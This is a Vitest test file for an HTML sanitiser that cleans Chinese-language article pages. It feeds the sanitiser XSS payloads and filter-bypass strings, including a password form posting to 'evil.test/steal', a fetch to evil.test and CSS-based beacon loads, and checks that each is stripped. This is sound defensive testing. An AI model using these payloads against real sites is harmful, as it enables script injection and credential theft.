// @vitest-environment jsdom
import { describe, expect, it } from 'vitest';
import { ARTICLE_STYLE, prepareArticle } from './articleHtml';
import { sanitizeHtml } from './safeHtml';

/** The sanitised nodes in a box, as the article pages put them into the page. */
function box(html: string): HTMLElement {
  const div = document.createElement('div');
  div.append(sanitizeHtml(html));
  return div;
}

const markup = (html: string) => box(html).innerHTML;

/** Every attribute of every element, as "tag attr=value" texts. */
function attributes(el: HTMLElement): string[] {
  return [...el.querySelectorAll('*')].flatMap((e) => [...e.attributes].map((a) => `${e.localName} ${a.name}=${a.value}`));
}

describe('sanitiser: nothing of a hostile article runs', () => {
  it.each([
    ['script element', '<p>正文</p><script>alert(1)</script>'],
    ['event handler on a picture', '<img src="x.jpg" onerror="alert(1)">'],
    ['event handler in upper case', '<P ONCLICK="alert(1)">正文</P>'],
    ['event handler after a slash, unquoted', '<img/onerror=alert(1)/src=x.jpg>'],
    ['event handler inside an attribute value', '<p title="<img src=x onerror=alert(1)>">x</p>'],
    ['javascript: link', '<a href="javascript:alert(1)">点击</a>'],
    ['javascript: link with entities and blanks', '<a href=" jav&#x09;ascript:alert(1)">点击</a>'],
    ['data: link', '<a href="data:text/html,<script>alert(1)</script>">点击</a>'],
    ['SVG with a handler', '<svg><g onload="alert(1)"></g></svg>'],
    ['SVG script', '<svg><script>alert(1)</script></svg>'],
    ['MathML namespace confusion', '<math><mi><mglyph><style><img src=x onerror=alert(1)></style></mglyph></mi></math>'],
    ['form and button', '<form action="https://evil.test/steal"><input name="pw"><button formaction="x">发送</button></form>'],
    ['frame', '<iframe src="https://evil.test/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
    ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
    ['nesting bypass through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
    ['nesting bypass through a style title', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
    ['template contents', '<template><img src=x onerror=alert(1)></template>'],
    ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.test/">'],
    ['base address', '<base href="https://evil.test/"><a href="/x">x</a>'],
  ])('%s', (_name, html) => {
    const el = box(html);
    expect(el.querySelector('script, svg, math, form, input, button, iframe, object, embed, noscript, template, meta, base')).toBeNull();
    for (const attribute of attributes(el)) {
      expect(attribute).not.toMatch(/ on\w+=/i);
      expect(attribute).not.toMatch(/=\s*(javascript|data):/i);
      expect(attribute).not.toMatch(/ (action|formaction|srcdoc)=/);
    }
  });

  // what must be absent is absent: each element and attribute that an article has no use for, alone
  it.each([
    'form',
    'input',
    'button',
    'select',
    'option',
    'optgroup',
    'textarea',
    'datalist',
    'fieldset',
    'output',
    'iframe',
    'frame',
    'frameset',
    'object',
    'embed',
    'applet',
    'portal',
    'fencedframe',
    'base',
    'link',
    'meta',
    'template',
    'slot',
    'dialog',
    'noscript',
    'title',
    'script',
    'svg',
    'math',
  ])('no <%s> element comes through', (tag) => {
    const el = box(`<div><${tag} id="t" name="n" value="v" href="/x" src="/x">内容</${tag}></div>`);
    expect([...el.querySelectorAll('*')].map((e) => e.localName)).not.toContain(tag);
  });

  it.each(['action', 'formaction', 'srcdoc', 'ping', 'target', 'autofocus', 'popover', 'popovertarget', 'data-x', 'onclick'])(
    'no %s attribute comes through, on a paragraph or a link',
    (attribute) => {
      const el = box(`<p ${attribute}="x">段落</p><a href="https://news.test/a" ${attribute}="x">链接</a>`);
      expect(el.querySelector('p')?.hasAttribute(attribute)).toBe(false);
      if (attribute !== 'target') expect(el.querySelector('a')?.hasAttribute(attribute)).toBe(false);
    },
  );

  it('keeps the text of a removed script-bearing notice readable', () => {
    const el = box('<h2>关于加强作风建设的通知</h2><script>fetch("https://evil.test")</script><p>各单位：请认真学习。</p>');
    expect(el.textContent).toBe('关于加强作风建设的通知各单位：请认真学习。');
  });
});

describe('sanitiser: ordinary article markup keeps working', () => {
  it('keeps pictures, tables, emphasis and inline styles', () => {
    const html =
      '<p style="text-align:center"><strong>要闻</strong><em>摘要</em></p><img src="/portal/tmp/a.jpg" alt="图" width="300">' +
      '<table><tbody><tr><td colspan="2">单元格</td></tr></tbody></table><ul><li>一</li></ul><blockquote>引文</blockquote>';
    expect(markup(html)).toBe(html);
  });

  it('keeps the other attributes of a tag that had an event handler', () => {
    expect(markup('<img/onerror=alert(1) src="a.jpg" alt=\'图\'>')).toBe('<img src="a.jpg" alt="图">');
  });

  it('gives a picture without a text an empty one, and keeps a text it has', () => {
    expect(markup('<img src="a.jpg"><img src="b.jpg" alt="会场">')).toBe('<img src="a.jpg" alt=""><img src="b.jpg" alt="会场">');
  });

  it('keeps a picture given as data (only links may not use data:)', () => {
    const html = '<img src="data:image/png;base64,iVBORw0KGgo=" alt="">';
    expect(markup(html)).toBe(html);
  });

  it('opens every link in a new tab without a way back into the app', () => {
    const el = box('<a href="https://news.test/a" target="_self">外链</a><a href="/b" target="_top">内链</a><a name="top">锚</a>');
    const [outer, inner, anchor] = [...el.querySelectorAll('a')];
    expect([outer?.target, outer?.rel]).toEqual(['_blank', 'noopener noreferrer']);
    expect([inner?.target, inner?.rel]).toEqual(['_blank', 'noopener noreferrer']);
    expect(anchor?.hasAttribute('target')).toBe(false);
  });

  it('keeps the style block at the start of a prepared article', () => {
    const el = box(prepareArticle('<p>正文</p>'));
    expect(el.firstElementChild?.localName).toBe('style');
    expect(el.querySelector('p')?.textContent).toBe('正文');
  });

  it.each([
    ['plain text', '只有文字，没有标签', '只有文字，没有标签'],
    ['empty', '', ''],
    ['a whole document: its body', '<!doctype html><html><head><title>t</title></head><body><p>正文</p></body></html>', '<p>正文</p>'],
    ['broken markup', '<p><b>未闭合', '<p><b>未闭合</b></p>'],
  ])('%s', (_name, html, expected) => {
    expect(markup(html)).toBe(expected);
  });
});

describe('article preparation, then sanitising', () => {
  it('turns only line-break tags into blocks: words and addresses with "br" stay as they were', () => {
    const prepared = prepareArticle('<p>library<br>brand<BR/>x<br class="k" />y</br><img src="/tmp/library.jpg"></p>');
    const el = box(prepared);
    expect(el.querySelector('img')?.getAttribute('src')).toBe('/tmp/library.jpg');
    expect(el.querySelectorAll('br')).toHaveLength(0);
    expect(el.textContent).toContain('library');
    expect(el.textContent).toContain('brand');
    expect(el.querySelector('div.k')).not.toBeNull();
    expect(prepared).not.toMatch(/<\/?br/i);
  });

  it.each([
    ['<br>', '<div></div>'],
    ['<BR/>', '<div></div>'],
    ['<br />', '<div ></div>'],
    ['</br>', '<div></div>'],
    ['<br class="k">', '<div class="k"></div>'],
    ['<bR\tdata-x="1"/>', '<div\tdata-x="1"></div>'],
    ['<brand>', '<brand>'],
    ['abr<b>r</b>', 'abr<b>r</b>'],
  ])('line break %s becomes %s', (tag, expected) => {
    expect(prepareArticle(tag)).toBe(`${ARTICLE_STYLE}<div>${expected}</div>`);
  });

  it('line breaks never nest what follows them', () => {
    const el = box(prepareArticle(`<p>${'行<br>'.repeat(600)}</p>`));
    let depth = 0;
    for (let node: Element | null = el.querySelector('div:last-of-type'); node && node !== el; node = node.parentElement) depth++;
    expect(depth).toBeLessThan(4);
  });

  it('gives every picture the fitting style, whatever its case, and leaves other tags alone', () => {
    const prepared = prepareArticle('<IMG src="a.jpg"><img/><imgx>');
    expect(prepared.match(/<img style="max-width:90%;height:auto;margin-top:10px;margin-bottom:10px;margin-left:-30px;"/g)).toHaveLength(2);
    expect(prepared).toContain('<imgx>');
    const pictures = [...box(prepared).querySelectorAll('img')];
    expect(pictures.map((p) => p.style.maxWidth)).toEqual(['90%', '90%']);
  });

  it.each([
    ['a pair', '\u3000\u3000正文', '正文'],
    ['three: one stays', '\u3000\u3000\u3000正文', '\u3000正文'],
    ['a single one stays', '\u3000正文', '\u3000正文'],
  ])('removes pairs of ideographic spaces: %s', (_name, text, expected) => {
    expect(box(prepareArticle(`<p>${text}</p>`)).querySelector('p')?.textContent).toBe(expected);
  });

  it('an empty article gives the style block and an empty block', () => {
    const el = box(prepareArticle(''));
    expect([...el.children].map((c) => c.localName)).toEqual(['style', 'div']);
    expect(el.querySelector('div')?.textContent).toBe('');
  });
});

describe('sanitiser: what the content loads', () => {
  // a notice on its service's host; the app reaches that host under /lanyin of its own origin
  const addresses = {
    base: 'http://lanyin-host.test/notice/7.html',
    shown: (address: string) =>
      address.startsWith('http://lanyin-host.test/') ? address.replace('http://lanyin-host.test/', 'http://app.test/lanyin/') : undefined,
  };
  const loaded = (html: string) => {
    const div = document.createElement('div');
    div.append(sanitizeHtml(html, addresses));
    return div;
  };

  it.each([
    ['a picture by its server’s own address', '<img src="http://lanyin-host.test/pic/1.jpg">', 'http://app.test/lanyin/pic/1.jpg'],
    ['a picture by a path relative to the page', '<img src="../pic/2.jpg">', 'http://app.test/lanyin/pic/2.jpg'],
    ['a picture by a path on its server', '<img src="/pic/3.jpg">', 'http://app.test/lanyin/pic/3.jpg'],
    ['a picture on a foreign host', '<img src="https://evil.test/beacon.gif">', null],
    ['a protocol-relative picture', '<img src="//evil.test/beacon.gif">', null],
    ['a picture written into the content', '<img src="data:image/png;base64,iVBORw0KGgo=">', 'data:image/png;base64,iVBORw0KGgo='],
    ['a video’s poster on a foreign host', '<video poster="https://evil.test/p.jpg"></video>', null],
  ])('%s', (_name, html, src) => {
    const el = loaded(html).firstElementChild!;
    expect(el.getAttribute(el.localName === 'video' ? 'poster' : 'src')).toBe(src);
  });

  it.each([
    ['a picture set', '<img src="../pic/1.jpg" srcset="https://evil.test/a.jpg 2x">'],
    ['a source set of a picture element', '<picture><source srcset="https://evil.test/a.jpg"><img src="../pic/1.jpg"></picture>'],
    ['an old-style background', '<table background="https://evil.test/bg.gif"><tr><td background="//evil.test/c.gif">x</td></tr></table>'],
    ['a style background', '<p style="color:red;background:url(https://evil.test/bg.gif)">x</p>'],
    ['a style background spelt with an escape', '<p style="background:u\\72l(https://evil.test/bg.gif)">x</p>'],
    ['a picture set in a style', '<p style="background-image:image-set(\'https://evil.test/a.png\' 1x)">x</p>'],
    ['an import', '<style>@import "https://evil.test/x.css";</style><p>x</p>'],
    ['a style block with a background', '<style>p{background:url(//evil.test/bg.gif)}</style><p>x</p>'],
  ])('drops %s', (_name, html) => {
    const box = loaded(html);
    expect(box.innerHTML).not.toMatch(/evil\.test/);
    expect(box.textContent).not.toContain('evil');
  });

  it('keeps styles that load nothing, and makes links absolute on the content’s own server', () => {
    const box = loaded('<style>p{color:#333}</style><p style="text-align:center"><a href="8.html">下一篇</a><a href="#top">顶部</a></p>');
    expect(box.querySelector('style')?.textContent).toBe('p{color:#333}');
    expect(box.querySelector('p')?.getAttribute('style')).toBe('text-align:center');
    expect([...box.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['http://lanyin-host.test/notice/8.html', '#top']);
  });
});
